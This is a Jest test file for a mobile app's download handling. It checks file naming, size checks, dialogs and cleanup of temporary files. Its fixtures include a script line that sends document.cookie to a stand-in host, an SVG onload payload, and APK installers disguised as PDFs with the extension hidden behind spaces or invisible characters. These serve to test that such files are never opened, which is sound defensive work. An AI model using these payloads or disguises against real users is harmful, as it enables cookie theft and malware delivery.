/*
 * Plays downloads through the whole web page screen, from the messages a page script posts to the
 * files, dialogs, failure bars and log lines they lead to. `screenOn` prepares the fakes, renders
 * the screen and completes the first load, in that order; `offer` then sends one download's start,
 * pieces and end. A download is collected in a temporary file in the app's folder before it gets
 * its own name, and the last groups check the public copy on older Android and the sweep of
 * temporary files left behind. Fake timers must be on before `screenOn`.
 */
import { act, screen, within } from '@testing-library/react-native';

import { WebPageScreen } from '../../../../src/screens/web_page/web_page_screen';
import { ComponentEvents } from '../../../component_events';
import { createFakePlatform } from '../../../fakes';
import { postFromSite } from '../../../page_messages';
import { renderWithFakes } from '../../../render';

const STORED = 'https://app.baltrin.test/login?plataforma=android&empresa=baltrin';
const BLOB = 'blob:https://app.baltrin.test/7f1c';
const DIR = '/storage/emulated/0/Android/data/app/files';
const PUBLIC = '/storage/emulated/0/Download';
const NOT_OPENED = 'Por segurança, o app não abre este tipo de arquivo.';
const FAILED = 'Não foi possível baixar o arquivo.';
/**
 * Text is encoded as UTF-8 and a Buffer is taken as it is, so binary content can be offered too.
 */
const b64 = (content: string | Buffer) => Buffer.from(content).toString('base64');
const where = (os: 'android' | 'ios') =>
  os === 'ios' ? 'Arquivos, na pasta Baltrin Mobile' : 'Downloads';

/** The bars shown, from the top of the stack down. */
const bars = () =>
  within(screen.getByTestId('message-bars'))
    .queryAllByTestId('message-bar')
    .map((bar) => within(bar).getByText(/.+/).props.children);

/**
 * The web page screen on a platform, with `before` done to its files before it shows, the
 * site's page shown, and what the page scripts post for a download.
 */
async function screenOn(
  os: 'android' | 'ios',
  { version, before }: { version?: number; before?: (fakes: Fakes) => void } = {},
) {
  // Without a version, Android runs at API level 34 and iOS at 17; the tests of the public folder
  // ask for 28, which is Android 9.
  const fakes = createFakePlatform({
    settings: { url: STORED },
    target: { os, version: version ?? (os === 'ios' ? 17 : 34) },
  });
  // Has to run before the render, because the screen sweeps its folder as it starts; files or late
  // answers set up afterwards would miss that sweep.
  before?.(fakes);
  renderWithFakes(<WebPageScreen />, fakes);
  await act(() => jest.advanceTimersByTimeAsync(0));
  const web = new ComponentEvents(os);
  await web.goodLoad(STORED, 'app');
  // Lines logged during start-up, such as those of the sweep, are left out of `logged`, so a test
  // can compare the full list a download produces.
  const shown = fakes.log.lines.length;
  /** What the log says once the page is shown. */
  const logged = () => fakes.log.lines.slice(shown);
  const from = os === 'ios' ? STORED : 'https://app.baltrin.test';
  const post = async (message: Record<string, unknown>) => {
    await postFromSite(message, { from });
    await act(() => jest.advanceTimersByTimeAsync(0));
  };
  let calls = 0;
  const call = (handler: string, ...args: unknown[]) =>
    post({ type: 'call', id: `c-${(calls += 1)}`, handler, args });
  let downloads = 0;
  /** A download the page offers: its start (with the size it tells), its pieces, its end. */
  const offer = async (
    name: string,
    type: string,
    pieces: string[],
    { size, end = true }: { size?: number; end?: boolean } = {},
  ) => {
    const id = `d-${(downloads += 1)}`;
    await post({ type: 'download', url: BLOB, id, name });
    // Without a given size, the announced one is the decoded length of all pieces together, so it
    // adds up, and no pieces give 0 for an empty file. Tests of wrong sizes pass their own.
    const known =
      size ?? pieces.reduce((sum, piece) => sum + Buffer.from(piece, 'base64').length, 0);
    await call('kelmora.downloadStart', { id, url: BLOB, type, size: known });
    for (const piece of pieces) await call('kelmora.downloadPiece', id, piece);
    if (end) await call('kelmora.downloadEnd', id);
  };
  return { ...fakes, web, call, offer, logged };
}
type Fakes = ReturnType<typeof createFakePlatform>;

beforeEach(() => jest.useFakeTimers());
afterEach(() => jest.useRealTimers());

describe.each(['android', 'ios'] as const)('on %s', (os) => {
  describe('what "Fechar" opens', () => {
    // The installer cases share this content and differ just in type and name, which decide the
    // saved extension.
    const apk = 'PK\u0003\u0004AndroidManifest.xml';
    const script = '<script>fetch("https://outro.example/?c=" + document.cookie)</script>';
    // Not opened, and the log says why.
    const INSTALLER = { never: 'an installer package' };
    // Besides HTML this covers SVG, XHTML, XML, feeds and JavaScript, which are saved like other
    // files but not opened. The same script sent as text/plain is saved as .txt and does open.
    const SCRIPT = { never: 'content that can run script' };
    // [what, type, page name, content, saved as, the type it opens with, or why it does not]
    test.each<[string, string, string, string, string, string | { never: string }]>([
      ['a PDF', 'application/pdf', 'boleto.pdf', '%PDF-1.7', 'boleto.pdf', 'application/pdf'],
      [
        'an installer by its type',
        'application/vnd.android.package-archive',
        'app',
        apk,
        'app.apk',
        INSTALLER,
      ],
      [
        'an installer by its type, named as a PDF',
        'application/vnd.android.package-archive',
        'boleto.pdf',
        apk,
        'boleto.apk',
        INSTALLER,
      ],
      [
        'an installer by its name',
        'application/octet-stream',
        'atualizacao.apk',
        apk,
        'atualizacao.apk',
        INSTALLER,
      ],
      [
        'an installer whose extension hides behind 60 spaces',
        'application/octet-stream',
        `boleto.pdf${' '.repeat(60)}.apk`,
        apk,
        'boleto.pdf.apk',
        INSTALLER,
      ],
      [
        'an installer whose extension hides behind other blanks',
        '',
        `boleto.pdf${'\u3164\u2800\u00a0'.repeat(20)}.apk`,
        apk,
        'boleto.pdf.apk',
        INSTALLER,
      ],
      [
        'a PDF whose name hides ".apk" behind spaces: its type makes it a PDF',
        'application/pdf',
        `boleto.pdf${' '.repeat(60)}.apk`,
        '%PDF-1.7',
        'boleto.pdf.pdf',
        'application/pdf',
      ],
      ['a page', 'text/html; charset=utf-8', 'pagina', script, 'pagina.html', SCRIPT],
      [
        'a page by its name',
        'application/octet-stream',
        'recibo.htm',
        script,
        'recibo.htm',
        SCRIPT,
      ],
      [
        'a page of a type no one knows',
        'application/x-relatorio',
        'recibo.html',
        script,
        'recibo.html',
        SCRIPT,
      ],
      ['an SVG', 'image/svg+xml', 'logo', '<svg onload="alert(1)"/>', 'logo.svg', SCRIPT],
      ['XHTML', 'application/xhtml+xml', 'pagina', script, 'pagina.xhtml', SCRIPT],
      ['XML', 'application/xml', 'nfe.xml', '<nfeProc/>', 'nfe.xml', SCRIPT],
      ['XML of a +xml type', 'application/rss+xml', 'feed', '<rss/>', 'feed.rss', SCRIPT],
      ['a script', 'text/javascript', 'app', 'alert(1)', 'app.js', SCRIPT],
      [
        'a page sent as plain text: saved as text, where it cannot run',
        'text/plain',
        'pagina.html',
        script,
        'pagina.txt',
        'text/plain',
      ],
    ])('%s', async (_, type, name, content, saved, opensAs) => {
      const { offer, dialogs, fileOpener, log } = await screenOn(os);
      await offer(name, type, [b64(content)]);

      const place = `Arquivo salvo em ${where(os)}: ${saved}`;
      // Comparing the whole list also proves that there is exactly one dialog. A file that can be
      // opened gets the place alone; the others get the refusal after a blank line.
      expect(dialogs.shown.map(({ title, message }) => [title, message])).toEqual([
        ['Download concluído', typeof opensAs === 'string' ? place : `${place}\n\n${NOT_OPENED}`],
      ]);
      dialogs.press('Fechar');
      // The opener is given the copy in the app's own folder on both platforms, whatever place the
      // dialog names to the user.
      const path = `${DIR}/${saved}`;
      if (typeof opensAs === 'string') {
        expect(fileOpener.opening.calls).toEqual([[path, opensAs]]);
      } else {
        expect(fileOpener.opening.calls).toEqual([]);
        expect(log.lines.at(-1)).toBe(
          `Did not open "${path}": the app never opens ${opensAs.never}`,
        );
      }
    });
  });

  describe('sizes that do not add up: the failure bar, one log line, no file at all', () => {
    // "abc" is three bytes, so it falls short of an announced 10, and sent twice it reaches 6 and
    // runs past an announced 3.
    const piece = b64('abc');
    test.each<[string, string[], number, boolean, string]>([
      ['it ends early', [piece], 10, true, 'the page sent 3 bytes of the 10 it announced'],
      [
        'one piece of a file of 1 GiB',
        [b64('x'.repeat(98304))],
        2 ** 30,
        true,
        'the page sent 98304 bytes of the 1073741824 it announced',
      ],
      // Refused as soon as it runs past, before any end.
      [
        'a piece sent twice',
        [piece, piece],
        3,
        false,
        'the page sent more than the 3 bytes it announced',
      ],
    ])('%s', async (_, pieces, size, end, problem) => {
      const { offer, dialogs, files, logged, fileOpener } = await screenOn(os);
      await offer('relatorio.pdf', 'application/pdf', pieces, { size, end });

      expect(bars()).toEqual([FAILED]);
      expect(dialogs.shown).toEqual([]);
      expect(logged()).toEqual([`Could not download "${BLOB}": ${problem}`]);
      // This counts the temporary file too: a refused download must not leave its .part file
      // behind.
      expect([...files.files.keys()]).toEqual([]);
      expect([files.publishing.calls, files.copying.calls, fileOpener.opening.calls]).toEqual([
        [],
        [],
        [],
      ]);
    });

    test('a size that adds up is saved, in pieces and in the one-piece call', async () => {
      const { offer, call, files, dialogs } = await screenOn(os);
      await offer('relatorio.pdf', 'application/pdf', [piece, b64('def')], { size: 6 });
      // This call delivers a whole file at once, with no start, size or name, so it is saved as
      // fileName with the extension of its type.
      await call('blobToBase64Handler', b64('%PDF-1.7 inteiro'), 'application/pdf');

      expect(files.saved()).toEqual({
        'relatorio.pdf': 'abcdef',
        'fileName.pdf': '%PDF-1.7 inteiro',
      });
      expect(dialogs.shown).toHaveLength(2);
      expect(bars()).toEqual([]);
    });
  });

  // For a missing or generic type the content decides: UTF-8 text, the empty file included,
  // becomes .txt, while bytes that are not text fall back to .xlsx. The last case has a type of
  // its own and shows an invisible character being dropped from the name.
  describe('the name text of no type is saved under', () => {
    // An empty file is a start and an end, no piece.
    test.each<[string, string, string | undefined, Buffer | string, string]>([
      [
        'a CSV with accents, no type',
        '',
        'extrato',
        'Descrição;Valor\nAção;1.234,56\n',
        'extrato.txt',
      ],
      [
        'text with a byte order mark, as octet-stream',
        'application/octet-stream',
        undefined,
        '\ufeffCliente;Cidade\nJoão;São Paulo\n',
        'fileName.txt',
      ],
      ['an empty file', '', 'vazio', '', 'vazio.txt'],
      [
        'bytes that are not text',
        'application/octet-stream',
        undefined,
        Buffer.from([0x4d, 0x5a, 0x90, 0, 3, 0]),
        'fileName.xlsx',
      ],
      [
        'an Arabic letter mark in the name, dropped',
        'application/pdf',
        'fatura\u061cfdp.pdf',
        '%PDF-1.7',
        'faturafdp.pdf',
      ],
    ])('%s', async (_, type, name, content, saved) => {
      const { offer, files } = await screenOn(os);
      await offer(name ?? '', type, content.length === 0 ? [] : [b64(content)]);
      expect(Object.keys(files.saved())).toEqual([saved]);
    });
  });
});

describe('Android 7 to 9: the copy in the public Download folder', () => {
  test('goes beside what is there, under the next free name, and the dialog names it', async () => {
    const { offer, files, dialogs } = await screenOn('android', {
      version: 28,
      before: ({ files }) => {
        // The plain name and number 1 are both taken, so the copy has to move on to relatorio
        // (2).pdf.
        files.files.set(`${PUBLIC}/relatorio.pdf`, Buffer.from('do usuário'));
        files.files.set(`${PUBLIC}/relatorio (1).pdf`, Buffer.from('também'));
      },
    });
    await offer('relatorio.pdf', 'application/pdf', [b64('novo')]);

    expect(dialogs.shown.map(({ message }) => message)).toEqual([
      'Arquivo salvo em Downloads: relatorio (2).pdf',
    ]);
    const text = (path: string) => Buffer.from(files.files.get(path)!).toString();
    expect([
      text(`${PUBLIC}/relatorio.pdf`),
      text(`${PUBLIC}/relatorio (1).pdf`),
      text(`${PUBLIC}/relatorio (2).pdf`),
    ]).toEqual(['do usuário', 'também', 'novo']);
  });

  test('a file another app makes in the folder right after the app looks is never replaced', async () => {
    const others: string[] = [];
    const { offer, files, dialogs } = await screenOn('android', {
      version: 28,
      before: ({ files }) => {
        // `bind` keeps the original method usable once the next line replaces it; calling
        // `files.exists` inside the replacement would recurse without end.
        const exists = files.exists.bind(files);
        files.exists = async (path) => {
          // The order makes the race: the real answer is taken first, the other app's file appears
          // next, and the caller still gets the old "not there". Every public name reported free
          // is thus taken by the time the app copies, so the check alone cannot protect the other
          // file.
          const answer = await exists(path);
          if (!answer && path.startsWith(`${PUBLIC}/`)) {
            files.files.set(path, Buffer.from('de outro app'));
            others.push(path);
          }
          return answer;
        };
      },
    });
    await offer('relatorio.pdf', 'application/pdf', [b64('novo')]);

    const text = (path: string) => Buffer.from(files.files.get(path)!).toString();
    expect(others.map(text)).toEqual(others.map(() => 'de outro app'));
    const [message] = dialogs.shown.map(({ message }) => message);
    // The name is read from the dialog, as the test does not fix which one the copy ends up with.
    const copy = message.replace('Arquivo salvo em Downloads: ', '');
    expect(text(`${PUBLIC}/${copy}`)).toBe('novo');
  });
});

describe.each(['android', 'ios'] as const)('on %s, at start-up', (os) => {
  const left = (name: string) => `${DIR}/${name}`;
  // Two of these follow the temporary name pattern, `.download-`, a number and `.part`.
  // `notas.part` shares only the ending and `relatorio.pdf` nothing, so both must survive a sweep.
  const leftovers = ({ files }: Fakes) => {
    files.files.set(left('.download-1.part'), Buffer.from('metade de um arquivo'));
    files.files.set(left('.download-12.part'), Buffer.from('outra metade'));
    files.files.set(left('relatorio.pdf'), Buffer.from('salvo antes'));
    files.files.set(left('notas.part'), Buffer.from('do usuário'));
  };

  test('what an app ended in the middle of a download left is removed, and only that', async () => {
    const { files, log } = await screenOn(os, { before: leftovers });
    expect([...files.files.keys()].sort()).toEqual([left('notas.part'), left('relatorio.pdf')]);
    expect(log.lines).toContain('Removed 2 unfinished download files left from before');
  });

  test('a download the page sends while the folder is still being swept waits, and is kept', async () => {
    let listing!: ReturnType<Fakes['files']['listing']['answersLate']>;
    const { offer, files, dialogs } = await screenOn(os, {
      before: (fakes) => {
        leftovers(fakes);
        // Holds the folder listing open until the test resolves it, which keeps the sweep under
        // way while the download arrives.
        listing = fakes.files.listing.answersLate();
      },
    });
    await offer('boleto.pdf', 'application/pdf', [b64('%PDF-1.7 novo')]);
    // The whole download has been posted, its end included, yet no dialog is shown, because it
    // waits for the sweep.
    expect(dialogs.shown).toEqual([]);

    // The listing gives names relative to the folder, so its path and the slash are cut off. They
    // are taken at this moment: a temporary file written too early by the new download would be
    // listed and swept with the old ones.
    await act(async () => {
      // What the folder holds when the list comes back.
      listing.resolve([...files.files.keys()].map((path) => path.slice(DIR.length + 1)));
      await jest.advanceTimersByTimeAsync(0);
    });

    expect(files.saved()).toEqual({
      'boleto.pdf': '%PDF-1.7 novo',
      'relatorio.pdf': 'salvo antes',
      'notas.part': 'do usuário',
    });
    expect(dialogs.shown).toHaveLength(1);
  });

  test('a sweep that fails is one log line, and downloads go on', async () => {
    const { offer, files, log, logged } = await screenOn(os, {
      before: (fakes) => {
        leftovers(fakes);
        fakes.files.listing.failsOnce(new Error('EACCES: permission denied'));
      },
    });
    await offer('boleto.pdf', 'application/pdf', [b64('%PDF-1.7')]);
    expect(log.lines).toContain(
      'Could not remove the unfinished download files left from before: EACCES: permission denied',
    );
    // The sweep's failure was logged before the page was shown, so what remains here is the one
    // line for the saved file.
    expect(logged()).toEqual([`${DIR}/boleto.pdf`]);
    expect(files.files.has(left('.download-1.part'))).toBe(true);
    // The name is given in an array because `toHaveProperty` would read the dot in a plain string
    // as a step into a nested object.
    expect(files.saved()).toHaveProperty(['boleto.pdf'], '%PDF-1.7');
  });
});

test('a web view made anew after its renderer was lost sweeps nothing: a download may be under way', async () => {
  const { offer, files, web } = await screenOn('android');
  // 14 of 1000 announced bytes and no end leave the download half done, with its temporary file as
  // the single entry in the folder.
  await offer('grande.pdf', 'application/pdf', [b64('primeira parte')], { size: 1000, end: false });
  const [temporary] = [...files.files.keys()];
  expect(temporary).toMatch(/\/\.download-\d+\.part$/);

  await web.rendererGone();

  // The one listing is from the screen's start; a second would mean the new web view had swept the
  // folder, where the file still being written matches the pattern.
  expect(files.listing.calls).toHaveLength(1);
  expect(files.files.has(temporary)).toBe(true);
});
